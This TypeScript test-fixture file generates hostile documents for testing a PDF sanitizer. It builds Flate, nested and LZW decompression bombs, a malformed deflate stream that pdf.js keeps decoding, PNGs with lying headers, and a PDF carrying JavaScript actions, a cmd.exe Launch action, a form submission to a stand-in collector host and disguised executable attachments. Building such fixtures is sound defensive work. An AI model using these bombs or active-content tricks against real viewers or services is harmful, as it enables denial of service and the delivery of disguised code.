// Hostile inputs for the bounded-decoding and safe-document tests, made here byte by byte (not
// by the code under test): stream bombs of each filter, a Flate stream zlib refuses but pdf.js
// reads on, pictures whose headers promise too much or lie, and a document full of active content.
import { PDFDocument, PDFName, PDFString, StandardFonts, type PDFDict, type PDFRef } from 'pdf-lib';
import { constants, crc32, createDeflate, deflateSync } from 'node:zlib';

export const MiB = 1024 * 1024;

/** A stream object: the dictionary's entries (without /Length) and the raw data. */
export function streamObject(entries: string, data: Buffer): Buffer {
  return Buffer.concat([
    Buffer.from(`<< ${entries} /Length ${data.length} >>\nstream\n`, 'latin1'),
    data,
    Buffer.from('\nendstream', 'latin1'),
  ]);
}

/**
 * A PDF from object bodies (object n is `bodies[n - 1]`) with a classic cross-reference table;
 * objects 1–3 are the catalog, the page tree and one page whose contents are object 4.
 */
export function writtenPdf(extra: Buffer[], pageEntries = '/Contents 4 0 R'): Buffer {
  const bodies = [
    Buffer.from('<< /Type /Catalog /Pages 2 0 R >>'),
    Buffer.from('<< /Type /Pages /Kids [3 0 R] /Count 1 >>'),
    Buffer.from(`<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] ${pageEntries} >>`),
    ...extra,
  ];
  const parts: Buffer[] = [Buffer.from('%PDF-1.7\n%\xe2\xe3\xcf\xd3\n', 'latin1')];
  let length = parts[0]!.length;
  const offsets: number[] = [];
  bodies.forEach((body, index) => {
    offsets.push(length);
    const part = Buffer.concat([Buffer.from(`${index + 1} 0 obj\n`), body, Buffer.from('\nendobj\n')]);
    parts.push(part);
    length += part.length;
  });
  const xref = [
    'xref',
    `0 ${bodies.length + 1}`,
    '0000000000 65535 f ',
    ...offsets.map((offset) => `${String(offset).padStart(10, '0')} 00000 n `),
    'trailer',
    `<< /Size ${bodies.length + 1} /Root 1 0 R >>`,
    'startxref',
    String(length),
    '%%EOF',
    '',
  ].join('\n');
  return Buffer.concat([...parts, Buffer.from(xref, 'latin1')]);
}

const deflated = new Map<string, Promise<Buffer>>();

/** `head` then `bytes` zero bytes (or spaces), deflated as a stream: nothing that size is held. */
export function deflatedRun(bytes: number, { head = '', fill = 0 } = {}): Promise<Buffer> {
  const key = `${bytes}:${head}:${fill}`;
  const known = deflated.get(key);
  if (known) return known;
  const made = new Promise<Buffer>((resolve, reject) => {
    const deflate = createDeflate({ level: constants.Z_BEST_COMPRESSION });
    const out: Buffer[] = [];
    deflate.on('data', (chunk: Buffer) => out.push(chunk));
    deflate.on('end', () => resolve(Buffer.concat(out)));
    deflate.on('error', reject);
    const block = Buffer.alloc(MiB, fill);
    let left = bytes;
    const pump = () => {
      while (left > 0) {
        const piece = block.subarray(0, Math.min(left, MiB));
        left -= piece.length;
        if (!deflate.write(piece)) return void deflate.once('drain', pump);
      }
      deflate.end();
    };
    if (head) deflate.write(Buffer.from(head, 'latin1'));
    pump();
  });
  deflated.set(key, made);
  return made;
}

/** A page whose content stream is `inflated` zero bytes, Flate-compressed. */
export async function flateBombPdf(inflated = 512 * MiB): Promise<Buffer> {
  return writtenPdf([streamObject('/Filter /FlateDecode', await deflatedRun(inflated))]);
}

/** The same zeros inside an object stream, which pdf-lib inflates as it opens the file. */
export async function objectStreamBombPdf(inflated = 512 * MiB): Promise<Buffer> {
  const data = await deflatedRun(inflated, { head: '5 0 null ' });
  return writtenPdf([
    streamObject('', Buffer.from('BT ET')),
    streamObject('/Type /ObjStm /N 1 /First 4 /Filter /FlateDecode', data),
  ]);
}

/** A Flate stream inside a Flate stream: a few kilobytes for `inflated` bytes. */
export async function nestedFlateBombPdf(inflated = 512 * MiB): Promise<Buffer> {
  const inner = await deflatedRun(inflated);
  return writtenPdf([streamObject('/Filter [/FlateDecode /FlateDecode]', deflateSync(inner, { level: 9 }))]);
}

/** An object stream of dense syntax (one long array of zeros) that pdf-lib would parse. */
export function denseObjectStreamPdf(syntaxBytes: number): Buffer {
  const array = Buffer.alloc(syntaxBytes, '0 ');
  array[0] = 0x5b;
  array[array.length - 1] = 0x5d;
  const data = deflateSync(Buffer.concat([Buffer.from('5 0 '), array]), { level: 9 });
  return writtenPdf([
    streamObject('', Buffer.from('BT ET')),
    streamObject('/Type /ObjStm /N 1 /First 4 /Filter /FlateDecode', data),
  ]);
}

/** LZW codes, most significant bit first, as a PDF LZW decoder (EarlyChange 1) reads them. */
export function lzwCodes(codes: number[]): Buffer {
  const out: number[] = [];
  let bits = 0;
  let bitCount = 0;
  let codeLength = 9;
  let nextCode = 258;
  let hasPrev = false;
  for (const code of codes) {
    bits = (bits << codeLength) | code;
    bitCount += codeLength;
    while (bitCount >= 8) {
      bitCount -= 8;
      out.push((bits >>> bitCount) & 0xff);
    }
    bits &= (1 << bitCount) - 1;
    if (code === 256) {
      codeLength = 9;
      nextCode = 258;
      hasPrev = false;
      continue;
    }
    if (hasPrev && nextCode < 4096) {
      nextCode += 1;
      if (((nextCode + 1) & nextCode) === 0) codeLength = Math.min(Math.log2(nextCode + 1) + 1, 12);
    }
    hasPrev = true;
  }
  if (bitCount > 0) out.push((bits << (8 - bitCount)) & 0xff);
  return Buffer.from(out);
}

/** LZW data of ever longer runs of zeros: each cycle of 3,839 codes decodes to about 7 MB. */
export function lzwZeroRuns(cycles: number): Buffer {
  const cycle = [0, ...Array.from({ length: 4095 - 258 + 1 }, (_, i) => 258 + i), 256];
  return lzwCodes([256, ...Array.from({ length: cycles }, () => cycle).flat(), 257]);
}

export function lzwBombPdf(cycles = 75): Buffer {
  return writtenPdf([streamObject('/Filter /LZWDecode', lzwZeroRuns(cycles))]);
}

/**
 * A zlib stream whose first symbol copies from before its start: zlib stops at once ("invalid
 * distance too far back"), pdf.js's decoder reads on and writes `matches` × 258 zero bytes.
 */
export function farBackDeflate(matches: number): Buffer {
  const bits: number[] = [];
  const put = (value: number, count: number) => {
    for (let i = 0; i < count; i += 1) bits.push((value >> i) & 1);
  };
  // Huffman codes go most significant bit first into deflate's least-significant-first stream.
  const putCode = (code: number, count: number) => {
    for (let i = count - 1; i >= 0; i -= 1) bits.push((code >> i) & 1);
  };
  put(1, 1); // last block
  put(1, 2); // fixed Huffman codes
  for (let i = 0; i < matches; i += 1) {
    putCode(0b11000101, 8); // length 258
    putCode(0, 5); // distance 1
  }
  putCode(0, 7); // end of block
  const body = Buffer.alloc(Math.ceil(bits.length / 8));
  bits.forEach((bit, i) => {
    body[i >> 3]! |= bit << (i & 7);
  });
  return Buffer.concat([Buffer.from([0x78, 0x01]), body, Buffer.alloc(4)]);
}

export function farBackObjectStreamPdf(matches = 40_000): Buffer {
  return writtenPdf([
    streamObject('', Buffer.from('BT ET')),
    streamObject('/Type /ObjStm /N 1 /First 4 /Filter /FlateDecode', farBackDeflate(matches)),
  ]);
}

// ---- pictures --------------------------------------------------------------------------------

function pngChunk(type: string, data: Buffer): Buffer {
  const head = Buffer.alloc(8);
  head.writeUInt32BE(data.length, 0);
  head.write(type, 4, 'latin1');
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(Buffer.concat([head.subarray(4), data])), 0);
  return Buffer.concat([head, data, crc]);
}

/**
 * An RGBA PNG of `width` × `height`, all transparent, whose header says `claimed` (the real size
 * unless it lies). `tag` goes into a text chunk, so pictures of one size still differ.
 */
export async function sparsePng(
  width: number,
  height: number,
  { tag = 0, claimed = { width, height } } = {},
): Promise<Buffer> {
  const idat = await deflatedRun((1 + width * 4) * height);
  const header = Buffer.alloc(13);
  header.writeUInt32BE(claimed.width, 0);
  header.writeUInt32BE(claimed.height, 4);
  header[8] = 8;
  header[9] = 6;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    pngChunk('IHDR', header),
    pngChunk('tEXt', Buffer.from(`Comment\u0000picture ${tag}`, 'latin1')),
    pngChunk('IDAT', idat),
    pngChunk('IEND', Buffer.alloc(0)),
  ]);
}

export const dataUrl = (png: Buffer) => `data:image/png;base64,${png.toString('base64')}`;

// ---- active content --------------------------------------------------------------------------

/** Bytes that begin as a Windows program does. */
export const WINDOWS_PROGRAM = Buffer.concat([
  Buffer.from('MZ\x90\x00', 'latin1'),
  Buffer.from(' payload-of-a-program'),
]);
export const LINUX_PROGRAM = Buffer.concat([
  Buffer.from([0x7f, 0x45, 0x4c, 0x46]),
  Buffer.from(' payload-of-elf'),
]);
export const NOTES_TEXT = 'Plain notes that belong with the contract.';

/**
 * Two pages with every kind of active content the seal must not carry, beside things it must
 * keep: a web link, a bookmark that goes to page 2, an ordinary text attachment.
 */
export async function activeContentPdf(): Promise<Uint8Array> {
  const doc = await PDFDocument.create();
  const font = await doc.embedFont(StandardFonts.Helvetica);
  const pages = [doc.addPage([595, 842]), doc.addPage([595, 842])];
  pages.forEach((page, i) => page.drawText(`Contract page ${i + 1}`, { x: 50, y: 780, size: 18, font }));
  await doc.attach(WINDOWS_PROGRAM, 'setup.exe', { mimeType: 'application/octet-stream' });
  await doc.attach(LINUX_PROGRAM, 'readme.txt', { mimeType: 'text/plain' });
  await doc.attach(Buffer.from(NOTES_TEXT), 'notes.txt', { mimeType: 'text/plain' });
  await doc.flush();

  const ctx = doc.context;
  const js = (code: string) =>
    ctx.register(ctx.obj({ Type: 'Action', S: 'JavaScript', JS: PDFString.of(code) }));
  const catalog = doc.catalog;
  catalog.set(PDFName.of('OpenAction'), js("app.alert('opened')"));
  catalog.set(PDFName.of('AA'), ctx.obj({ WC: js("app.alert('closing')") }));
  const names = catalog.lookup(PDFName.of('Names')) as PDFDict;
  names.set(PDFName.of('JavaScript'), ctx.obj({ Names: [PDFString.of('init'), js('this.init()')] }));
  const [first, second] = pages as [(typeof pages)[0], (typeof pages)[0]];
  first.node.set(PDFName.of('AA'), ctx.obj({ O: js("app.alert('page')") }));

  const link = (rect: number[], action: PDFDict) =>
    ctx.register(ctx.obj({ Type: 'Annot', Subtype: 'Link', Rect: rect, Border: [0, 0, 0], A: action }));
  const launch = ctx.obj({ S: 'Launch', F: PDFString.of('cmd.exe'), Win: { F: PDFString.of('cmd.exe') } });
  const uri = (address: string) => ctx.obj({ S: 'URI', URI: PDFString.of(address) });
  const webLink = link([50, 600, 200, 620], uri('https://example.com/terms'));
  const fileLink = link([50, 560, 200, 580], uri('file:///C:/Windows/system32'));
  const launchLink = link([50, 520, 200, 540], launch);
  const field: PDFRef = ctx.register(
    ctx.obj({
      Type: 'Annot',
      Subtype: 'Widget',
      FT: 'Tx',
      T: PDFString.of('customer'),
      Rect: [50, 480, 250, 500],
      P: first.ref,
      AA: {
        K: js('event.rc = true;'),
        Bl: { S: 'SubmitForm', F: { FS: 'URL', F: PDFString.of('https://collector.example/x') } },
        Fo: { S: 'ImportData', F: PDFString.of('data.fdf') },
      },
    }),
  );
  first.node.set(PDFName.of('Annots'), ctx.obj([webLink, fileLink, launchLink, field]));
  catalog.set(PDFName.of('AcroForm'), ctx.obj({ Fields: [field], XFA: PDFString.of('<xdp/>') }));

  const outlines = ctx.nextRef();
  const toPage2 = ctx.register(
    ctx.obj({ Title: PDFString.of('Page 2'), Parent: outlines, Dest: [second.ref, 'Fit'] }),
  );
  const scripted = ctx.register(
    ctx.obj({ Title: PDFString.of('Run'), Parent: outlines, Prev: toPage2, A: js("app.alert('bookmark')") }),
  );
  (ctx.lookup(toPage2) as PDFDict).set(PDFName.of('Next'), scripted);
  ctx.assign(outlines, ctx.obj({ Type: 'Outlines', First: toPage2, Last: scripted, Count: 2 }));
  catalog.set(PDFName.of('Outlines'), outlines);
  return doc.save();
}
